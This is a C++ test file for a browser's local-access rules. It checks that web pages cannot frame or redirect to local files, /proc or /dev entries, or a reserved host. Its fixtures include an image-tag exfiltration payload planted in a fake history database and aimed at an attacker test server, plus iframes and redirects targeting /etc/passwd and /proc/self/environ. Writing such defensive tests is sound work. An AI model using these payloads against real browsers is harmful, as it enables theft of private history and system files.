// What a page from the web may make the browser load: never local files, never the kernel's views
// of the process, never the program's reserved host; and what a local file is shown as.
#include <fcntl.h>
#include <gtest/gtest.h>
#include <sys/stat.h>
#include <unistd.h>

#include <atomic>
#include <filesystem>

#include "browser_test_support.h"
#include "platform/browser/url.h"
#include "test_server.h"

namespace vt::browser {
namespace {
using testing::BrowserTest;
using testing::EventRecorder;
using testing::TestServer;

class LocalAccessTest : public BrowserTest {
 protected:
  // Lets the loop run until `b` and all its frames are idle and their pictures fetched.
  bool Settle(WebBrowser* b) {
    std::function<bool(WebBrowser*)> quiet = [&](WebBrowser* w) {
      if (w->Busy() || w->ImagesPending() > 0) return false;
      for (auto& f : w->Frames())
        if (!quiet(f.get())) return false;
      return true;
    };
    return WaitFor([&] { return quiet(b); });
  }
  static std::string Text(WebBrowser* b) { return b->Document()->body()->innerText(); }
};

TEST_F(LocalAccessTest, AWebPageCannotFrameTheOpenDatabaseNorLeakItsRows) {
  // A history database whose first page title planted the start of an image tag that runs on
  // over the rows recorded after it.
  TestServer attacker;
  std::atomic<int> leaks{0};
  attacker.server().Get("/leak", [&](const httplib::Request&, httplib::Response& r) {
    ++leaks;
    r.set_content("GIF89a", "image/gif");
  });
  const std::string db =
      WriteFile("vellumtrace.mdb", std::string("SQLite format 3\0\x10", 18) + "<img src='" +
                                       attacker.Url("/leak?") +
                                       " http://bank.test/statement private-row-title '>");
  const int fd = ::open(db.c_str(), O_RDONLY | O_CLOEXEC);
  ASSERT_GE(fd, 0);
  const std::string by_fd = "file:///proc/self/fd/" + std::to_string(fd);
  const std::string frames = "<iframe src='" + by_fd + "'></iframe><iframe src='" +
                             FileUrlFromPath(db) + "'></iframe><iframe src='file:///etc/passwd'>" +
                             "</iframe><img src='" + by_fd + "'>";
  attacker.server().Get("/", [&](const httplib::Request&, httplib::Response& r) {
    r.set_content("<title>Cats</title>" + frames, "text/html");
  });
  attacker.server().Get("/set", [&](const httplib::Request&, httplib::Response& r) {
    r.set_content("<frameset><frame src='" + by_fd + "'><frame src='/etc/passwd'></frameset>",
                  "text/html");
  });

  auto b = WebBrowser::Create();
  for (const char* page : {"/", "/set"}) {
    b->Navigate(attacker.Url(page));
    ASSERT_TRUE(WaitIdle(b.get()));
    ASSERT_TRUE(Settle(b.get()));
    const size_t expected = std::string(page) == "/" ? 3 : 2;
    ASSERT_EQ(b->Frames().size(), expected) << page;
    for (auto& f : b->Frames()) {
      const bool local = SchemeOf(f->LocationURL()) == "file";
      EXPECT_EQ(f->LoadError(), local ? "The page may not open this address."
                                      : "The server answered 404 Not Found.")
          << f->LocationURL();
      EXPECT_EQ(Text(f.get()).find("private-row-title"), std::string::npos);
      EXPECT_EQ(Text(f.get()).find("root:"), std::string::npos);
      EXPECT_EQ(f->Document()->images().length(), 0);
    }
  }
  EXPECT_EQ(leaks.load(), 0);

  // The user may open the database file itself: it shows as the text it is, and its planted
  // tag stays text.
  b->Navigate(db);
  ASSERT_TRUE(WaitIdle(b.get()));
  ASSERT_TRUE(Settle(b.get()));
  EXPECT_EQ(b->LoadError(), "");
  EXPECT_EQ(b->Document()->images().length(), 0);
  EXPECT_NE(Text(b.get()).find("private-row-title"), std::string::npos);
  // Not through the process's own descriptors, though.
  b->Navigate(by_fd);
  ASSERT_TRUE(WaitIdle(b.get()));
  EXPECT_EQ(
      b->LoadError(),
      "The address names a system file, which is never shown: /proc/self/fd/" + std::to_string(fd));
  EXPECT_EQ(leaks.load(), 0);
  ::close(fd);
}

TEST_F(LocalAccessTest, LinksAndRedirectsFromTheWebNeverReachLocalFiles) {
  TestServer s;
  s.server().Get("/to-file", [](const httplib::Request&, httplib::Response& r) {
    r.status = 302;
    r.set_header("Location", "file:///etc/passwd");
  });
  s.server().Get("/page", [](const httplib::Request&, httplib::Response& r) {
    r.set_content("<title>Page</title><iframe src='/to-file'></iframe>", "text/html");
  });
  const std::string local = WriteFile("local.html", "<title>Local</title>");
  auto b = WebBrowser::Create();
  b->Navigate(s.Url("/page"));
  ASSERT_TRUE(WaitIdle(b.get()));
  ASSERT_EQ(b->Frames().size(), 1u);
  EXPECT_NE(b->Frames()[0]->LoadError(), "");
  EXPECT_EQ(Text(b->Frames()[0].get()).find("root:"), std::string::npos);

  // A link followed on the web page: refused before anything is announced or loaded.
  EventRecorder rec(b.get());
  EXPECT_EQ(b->NavigateFrom(FileUrlFromPath(local), s.Url("/page")), com::E_ACCESSDENIED);
  EXPECT_EQ(b->NavigateFrom("/etc/passwd", s.Url("/page")), com::E_ACCESSDENIED);
  EXPECT_FALSE(b->Busy());
  EXPECT_TRUE(rec.events.empty());
  EXPECT_EQ(b->LocationURL(), s.Url("/page"));
  // The same link on a local page is followed.
  EXPECT_EQ(b->NavigateFrom(FileUrlFromPath(local), FileUrlFromPath(local)), com::S_OK);
  ASSERT_TRUE(WaitIdle(b.get()));
  EXPECT_EQ(b->LocationName(), "Local");
}

TEST_F(LocalAccessTest, LocalFilesAreHtmlOnlyByNameAndSpecialFilesAreNeverRead) {
  const std::string plain = WriteFile("notes", "<b>bold</b>");
  const std::string link = (dir_ / "looks.html").string();
  std::filesystem::create_symlink(plain, link);
  const std::string fifo = (dir_ / "pipe.html").string();
  ASSERT_EQ(::mkfifo(fifo.c_str(), 0600), 0);
  const std::string to_proc = (dir_ / "environ.html").string();
  std::filesystem::create_symlink("/proc/self/environ", to_proc);
  const std::string page = WriteFile("page.XHTML", "<b>bold</b>");

  auto b = WebBrowser::Create();
  auto show = [&](const std::string& path) {
    b->Navigate(path);
    EXPECT_TRUE(WaitIdle(b.get())) << path;
  };
  // A file shows as a page only when its own name says so, whatever a link to it is called.
  for (const std::string& path : {plain, link}) {
    show(path);
    EXPECT_EQ(b->LoadError(), "") << path;
    EXPECT_EQ(b->Document()->tags("B").length(), 0) << path;
    EXPECT_EQ(Text(b.get()), "<b>bold</b>") << path;
  }
  show(page);
  EXPECT_EQ(b->Document()->tags("B").length(), 1);
  // Devices, pipes and the kernel's files are refused, by name or through a link.
  const std::string kSystem = "The address names a system file, which is never shown: ";
  for (const std::string& path : {std::string("/proc/self/environ"), std::string("/dev/zero"),
                                  std::string("/sys/kernel/../kernel/uevent_seqnum"), to_proc}) {
    show(path);
    EXPECT_EQ(b->LoadError(), kSystem + path);
  }
  show(fifo);
  EXPECT_EQ(b->LoadError(), "The address names a special file, which is never shown: " + fifo);
}

TEST_F(LocalAccessTest, AReservedHostIsKnownHoweverItsAddressIsWritten) {
  auto& session = InternetSession::Process();
  session.ReserveHost("Reserved.Test");
  const std::string web = "http://example.test/p.html", own = "http://reserved.test/view?id=1";
  for (const char* url :
       {"http://reserved.test/x", "HTTP://RESERVED.TEST./x", "http://u@reserved.test:80/",
        "http:\\\\reserved.test\\x", "https://reserved.test/"}) {
    EXPECT_FALSE(session.MayLoad(web, url)) << url;
    EXPECT_TRUE(session.MayLoad(own, url)) << url;
    EXPECT_TRUE(session.MayLoad("", url)) << url;
  }
  EXPECT_TRUE(session.MayLoad(web, "http://reserved.test.example/x"));
  // The program's own pages and what it writes into blank pages may show local files.
  EXPECT_TRUE(session.MayLoad(own, "FILE:///tmp/x.png"));
  EXPECT_TRUE(session.MayLoad("about:blank", "file:///tmp/x.png"));
  EXPECT_FALSE(session.MayLoad("http://reserved.test.evil.test/", "file:///tmp/x.png"));
}

}  // namespace
}  // namespace vt::browser
